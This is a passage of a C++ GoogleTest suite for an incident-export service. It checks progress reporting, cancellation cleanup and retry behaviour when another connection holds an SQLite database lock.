    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
}

} // namespace

TEST_F(ExportServiceTest, ProgressReportingLeavesTheFilesByteForByteAndEndsAtTheTotal)
{
    seed_many(cfg, 1100);
    const QString plain = export_incidents_csv(cfg, true, path("plain"));
    QList<QPair<qint64, qint64>> reports;
    std::atomic<bool> cancel{false};
    const QString watched = export_incidents_csv(
        cfg, true, path("watched"),
        {.progress = [&](qint64 done, qint64 total) { reports.append({done, total}); }, .cancel = &cancel});
    // Reporting progress must not change a single byte of the written file.
    EXPECT_EQ(bytes_of(plain), bytes_of(watched));
    ASSERT_GE(reports.size(), 3) << "reports along the way and at the end";
    EXPECT_EQ(reports.last(), (QPair<qint64, qint64>(1100, 1100)));
    for (qsizetype i = 1; i < reports.size(); ++i)
        EXPECT_LE(reports[i - 1].first, reports[i].first);

    // Without completed incidents the total follows the same filter.
    reports.clear();
    export_incidents_csv(cfg, false, path("open"),
                         {.progress = [&](qint64 done, qint64 total) { reports.append({done, total}); }});
    // Leaving out the completed ones makes the total 1100 - 367 = 733.
    EXPECT_EQ(reports.last(), (QPair<qint64, qint64>(733, 733)));
}

TEST_F(ExportServiceTest, CancelledExportsLeaveNoFileBehind)
{
    seed_many(cfg, 1100);
    for (const bool workbook : {false, true}) {
        if (workbook && !is_excel_available())
            continue;
        SCOPED_TRACE(workbook ? "xlsx" : "csv");
        const QString out = path(workbook ? "cancel_xlsx" : "cancel_csv");
        // Stopped while writing (at the first report) and before anything was read.
        for (const bool at_start : {false, true}) {
            // Two runs per format. In one, cancelling is already set before anything is read. In
            // the other, the first progress report sets it while writing.
            std::atomic<bool> cancel{at_start};
            const ExportControl control{.progress = [&](qint64, qint64) { cancel = true; }, .cancel = &cancel};
            EXPECT_THROW(workbook ? export_management_excel(cfg, true, out, control)
                                  : export_incidents_csv(cfg, true, out, control),
                         ExportCancelled);
            // Either way the output folder holds nothing, hidden temporary files included.
            EXPECT_EQ(files_in(out), QStringList()) << "no partial or temporary file";
        }
    }
}

// A connection that keeps the file to itself for a moment (as the last connection does while it
// checkpoints on closing, the moment the document indexer's writes end) holds off every reader:
// the export waits it out under the retry rule instead of failing with "database is locked",
// and when every attempt meets the lock it says so, leaving no file.
TEST_F(ExportServiceTest, ExportsWaitOutALockedDatabaseUnderTheRetryRule)
{
    if (on_postgresql())
        GTEST_SKIP() << "a server's readers never wait for its writers";
    seed_many(cfg, 40);
    // Cumulative waits of 0.1, 0.3 and 0.7 s pass the 400 ms hold within three retries.
    cfg.retry_base_wait_sec = 0.1; // waits of 0.1, 0.2, 0.4 ... seconds
    // A 20 ms busy timeout makes SQLite give up at once, so it is the export's own retry rule that
    // waits. The Restore guard resets it on every exit path.
    db::set_busy_timeout_for_tests(20);
    struct Restore
    {
        ~Restore() { db::set_busy_timeout_for_tests(0); }
    } restore;
    // In exclusive locking mode, the first write keeps the file locked by this connection until it
    // closes, shutting out every other reader.
    const auto hold_file = [&] {
        sqlite3* holder = nullptr;
        EXPECT_EQ(sqlite3_open(cfg.resolved_db_path().toUtf8().constData(), &holder), SQLITE_OK);
        EXPECT_EQ(sqlite3_exec(holder,
                               "PRAGMA locking_mode = EXCLUSIVE; CREATE TABLE IF NOT EXISTS lock_probe (x);"
                               " INSERT INTO lock_probe VALUES (1);",
                               nullptr, nullptr, nullptr),
                  SQLITE_OK);
        return holder;
    };
    for (const bool workbook : {false, true}) {
        if (workbook && !is_excel_available())
            continue;
        SCOPED_TRACE(workbook ? "xlsx" : "csv");
        sqlite3* holder = hold_file();
        // Closes the holder after 400 ms, while the export is still retrying.
        std::thread release([holder] {
            std::this_thread::sleep_for(std::chrono::milliseconds(400));
            sqlite3_close(holder);
        });
        QString out;
        EXPECT_NO_THROW(out = workbook ? export_management_excel(cfg, true, path("wait_xlsx"))
                                       : export_incidents_csv(cfg, true, path("wait_csv")));
        release.join();
        // out stays empty when the export threw, and then there is nothing to read back.
        if (!workbook && !out.isEmpty()) {
            EXPECT_EQ(test::read_csv_export(out).value("records").toArray().size(), 1 + 40) << "the header and every row";
        }
        if (workbook) {
            // The workbook wrote exactly one file once the lock went away.
            EXPECT_EQ(files_in(path("wait_xlsx")).size(), 1);
        }
    }

    // Two attempts cover only 0.1 s of waiting, and this holder is never released during the
    // export.
    cfg.retry_max_attempts = 2;
    sqlite3* holder = hold_file();
    try {
        export_incidents_csv(cfg, true, path("locked"));
        ADD_FAILURE() << "exported through a held lock";
    } catch (const DBRetryExhausted& e) {
        // The message gives the attempt count and ends with the last database error, which names
        // the lock.
        EXPECT_TRUE(e.message().startsWith(QStringLiteral("DB 読み取りに 2 回失敗しました。最後のエラー: ")))
            << e.message().toStdString();
        EXPECT_TRUE(e.message().contains(QStringLiteral("locked"))) << e.message().toStdString();
    }
    sqlite3_close(holder);
    // A failed read leaves no file in the output folder.
    EXPECT_EQ(files_in(path("locked")), QStringList());
}
